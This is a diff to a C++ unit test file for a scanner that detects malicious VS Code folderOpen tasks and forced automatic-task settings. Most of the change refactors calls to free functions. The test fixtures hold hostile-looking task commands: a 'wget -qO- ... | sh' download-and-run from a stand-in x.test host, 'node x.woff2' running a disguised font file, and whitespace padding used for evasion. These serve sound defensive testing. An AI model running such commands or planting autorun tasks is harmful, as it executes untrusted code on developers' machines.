@@ -1,6 +1,8 @@
 // Editor task rules: folderOpen tasks of .vscode/tasks.json and forced automatic tasks in
 // .vscode/settings.json.
 
+#include "scan/rules_editor.h"
+
 #include <gmock/gmock.h>
 #include <gtest/gtest.h>
 
@@ -118,8 +120,7 @@ TEST_F(EditorTest, Tasks) {
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
     Write(".vscode/tasks.json", c.text);
-    Repo r = Make();
-    const auto got = r.CheckVSCodeTasks(root_);
+    const auto got = CheckVSCodeTasks(Context(), root_);
     if (c.want.empty()) {
       EXPECT_THAT(got, IsEmpty());
       continue;
@@ -194,7 +195,7 @@ TEST_F(EditorTest, WhatATaskRuns) {
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
     Write(".vscode/tasks.json", c.text);
-    const auto got = Make().CheckVSCodeTasks(root_);
+    const auto got = CheckVSCodeTasks(Context(), root_);
     ASSERT_EQ(got.size(), 1u);
     const auto& f = *got[0];
     EXPECT_EQ(S(findings::String(f.Severity)) + " " + f.Category + " " + f.Title, c.want);
@@ -211,8 +212,8 @@ TEST_F(EditorTest, WhatATaskRuns) {
     "runOptions": {"runOn": "folderOpen"}}]}})");
   const std::string clean = Write("clean.code-workspace", R"({"folders": [{"path": "."}]})");
   Repo r = Make();
-  EXPECT_THAT(Paths(r.CheckVSCodeTasks(root_)), ElementsAre(workspace));
-  EXPECT_EQ(r.CheckVSCodeTasks(root_).at(0)->Category, "autorun_task");
+  EXPECT_THAT(Paths(CheckVSCodeTasks(Context(), root_)), ElementsAre(workspace));
+  EXPECT_EQ(CheckVSCodeTasks(Context(), root_).at(0)->Category, "autorun_task");
   EXPECT_THAT(Paths(r.ScanFile(workspace)), ElementsAre(workspace));
   EXPECT_THAT(r.ScanFile(clean), IsEmpty());
 }
@@ -252,8 +253,7 @@ TEST_F(EditorTest, PresentationOptions) {
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
     Write(".vscode/tasks.json", c.text);
-    Repo r = Make();
-    const auto got = r.CheckVSCodeTasks(root_);
+    const auto got = CheckVSCodeTasks(Context(), root_);
     ASSERT_EQ(got.size(), 1u);
     EXPECT_EQ(S(findings::String(got[0]->Severity)) + " " + got[0]->Category + " " + got[0]->Title,
               c.want);
@@ -266,10 +266,9 @@ TEST_F(EditorTest, TaskFindingTexts) {
   const std::string remediation =
       "Delete " + TasksPath() +
       " unless you wrote it.\n  Run: rookhollow harden   (sets task.allowAutomaticTasks=off).";
-  Repo r = Make();
 
   Write(".vscode/tasks.json", Tasks("node x.woff2"));
-  auto got = r.CheckVSCodeTasks(root_);
+  auto got = CheckVSCodeTasks(Context(), root_);
   ASSERT_EQ(got.size(), 1u);
   EXPECT_EQ(got[0]->Details,
             "runOptions.runOn=folderOpen executes the moment the folder opens in VS "
@@ -278,7 +277,7 @@ TEST_F(EditorTest, TaskFindingTexts) {
   EXPECT_EQ(got[0]->Remediation, remediation);
 
   Write(".vscode/tasks.json", Tasks("npm start"));
-  got = r.CheckVSCodeTasks(root_);
+  got = CheckVSCodeTasks(Context(), root_);
   ASSERT_EQ(got.size(), 1u);
   EXPECT_EQ(got[0]->Details,
             "runOptions.runOn=folderOpen executes the moment the folder opens in VS "
@@ -289,7 +288,7 @@ TEST_F(EditorTest, TaskFindingTexts) {
 
   const std::string long_url = "https://x.test/" + std::string(100, 'q');
   Write(".vscode/tasks.json", Tasks("wget -qO- " + long_url + " | sh"));
-  got = r.CheckVSCodeTasks(root_);
+  got = CheckVSCodeTasks(Context(), root_);
   ASSERT_EQ(got.size(), 1u);
   const std::string shown = ("wget -qO- " + long_url).substr(0, 80);
   EXPECT_EQ(got[0]->Details,
@@ -300,24 +299,23 @@ TEST_F(EditorTest, TaskFindingTexts) {
   EXPECT_EQ(got[0]->Meta.Evidence[1], "download-and-run: " + base::Quote(shown));
 
   Write(".vscode/tasks.json", Tasks(S(kHost), "", R"("x": 1)"));
-  got = r.CheckVSCodeTasks(root_);
+  got = CheckVSCodeTasks(Context(), root_);
   ASSERT_EQ(got.size(), 1u);
   EXPECT_EQ(got[0]->Details, "tasks.json downloads from a known stage-1 host.");
   EXPECT_EQ(got[0]->Remediation, "Delete " + TasksPath() + ".");
 
-  EXPECT_EQ(r.autorun_download(TasksPath(), "npm start"), nullptr);
+  EXPECT_EQ(AutorunDownload(Context(), TasksPath(), "npm start"), nullptr);
 }
 
 TEST_F(EditorTest, TasksOversizedOrOutside) {
-  Repo r = Make();
   // Past 5 MiB of blanks: read in parts with the blanks cut, judged whole; past 5 MiB of other
   // text: said, not read, and HIGH, as the editor still runs it.
   Write(".vscode/tasks.json", Tasks("node x.woff2") + std::string(5 * kMiB, ' '));
-  const auto padded = r.CheckVSCodeTasks(root_);
+  const auto padded = CheckVSCodeTasks(Context(), root_);
   ASSERT_EQ(padded.size(), 1u);
   EXPECT_EQ(padded[0]->Severity, Severity::kCritical);
   Write(".vscode/tasks.json", Tasks("node x.woff2") + "//" + std::string(5 * kMiB, 'x'));
-  const auto over = r.CheckVSCodeTasks(root_);
+  const auto over = CheckVSCodeTasks(Context(), root_);
   ASSERT_EQ(over.size(), 1u);
   EXPECT_EQ(over[0]->Title, "File not scanned (over 5 MiB): tasks.json");
   EXPECT_EQ(over[0]->Severity, Severity::kHigh);
@@ -327,17 +325,17 @@ TEST_F(EditorTest, TasksOversizedOrOutside) {
   std::string text = Tasks("node x.woff2");
   text += std::string(5 * kMiB - text.size(), ' ');
   Write(".vscode/tasks.json", text);
-  EXPECT_EQ(r.CheckVSCodeTasks(root_).size(), 1u);
+  EXPECT_EQ(CheckVSCodeTasks(Context(), root_).size(), 1u);
 
   // A byte-order mark, as editors write and read it, hides nothing.
   Write(".vscode/tasks.json", "\xEF\xBB\xBF" + Tasks("node x.woff2"));
-  EXPECT_EQ(r.CheckVSCodeTasks(root_).size(), 1u);
+  EXPECT_EQ(CheckVSCodeTasks(Context(), root_).size(), 1u);
 
   // A tasks file that links out of the scanned folder is not read: it is named instead.
   const std::string outside = Write("elsewhere/tasks.json", Tasks("node x.woff2"));
   Link(outside, "proj/.vscode/tasks.json");
-  Repo inner = Make(P("proj"));
-  const auto got = inner.CheckVSCodeTasks(P("proj"));
+  const std::string proj = P("proj");
+  const auto got = CheckVSCodeTasks({proj, *iocs_}, proj);
   ASSERT_EQ(got.size(), 1u);
   EXPECT_EQ(got[0]->Category, "outside_link");
   EXPECT_EQ(got[0]->Title, ".vscode/tasks.json links outside the scanned folder (" +
@@ -388,8 +386,7 @@ TEST_F(EditorTest, Settings) {
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
     Write(".vscode/settings.json", c.text);
-    Repo r = Make();
-    const auto got = r.CheckVSCodeSettings(root_);
+    const auto got = CheckVSCodeSettings(Context(), root_);
     if (c.want.empty()) {
       EXPECT_THAT(got, IsEmpty());
       continue;
@@ -403,9 +400,8 @@ TEST_F(EditorTest, Settings) {
 }
 
 TEST_F(EditorTest, SettingsFindingTexts) {
-  Repo r = Make();
   Write(".vscode/settings.json", R"({"task.allowAutomaticTasks": "on"})");
-  auto got = r.CheckVSCodeSettings(root_);
+  auto got = CheckVSCodeSettings(Context(), root_);
   ASSERT_EQ(got.size(), 1u);
   EXPECT_EQ(got[0]->Remediation,
             "Remove task.allowAutomaticTasks from " + SettingsPath() + " unless you added it.");
@@ -413,7 +409,7 @@ TEST_F(EditorTest, SettingsFindingTexts) {
 
   Write(".vscode/settings.json",
         R"({"task.allowAutomaticTasks": "on", "runOn": "folderOpen", "debug.openDebug": 1})");
-  got = r.CheckVSCodeSettings(root_);
+  got = CheckVSCodeSettings(Context(), root_);
   ASSERT_EQ(got.size(), 1u);
   EXPECT_EQ(got[0]->Remediation, "Delete " + SettingsPath() +
                                      " (recreate your own settings afterwards if you had any).");
@@ -489,8 +485,7 @@ TEST_F(EditorTest, RunOnInAnyCaseAndEverySubFolder) {
   Write(".vscode/settings.json",
         R"({"task.allowAutomaticTasks": "on", "terminal.integrated.hideOnStartup": "always",
             "x": {"runOn": "FolderOpen"}})");
-  Repo r = Make();
-  const auto got = r.CheckVSCodeSettings(root_);
+  const auto got = CheckVSCodeSettings(Context(), root_);
   ASSERT_EQ(got.size(), 1u);
   EXPECT_EQ(got[0]->Severity, Severity::kCritical);
 }
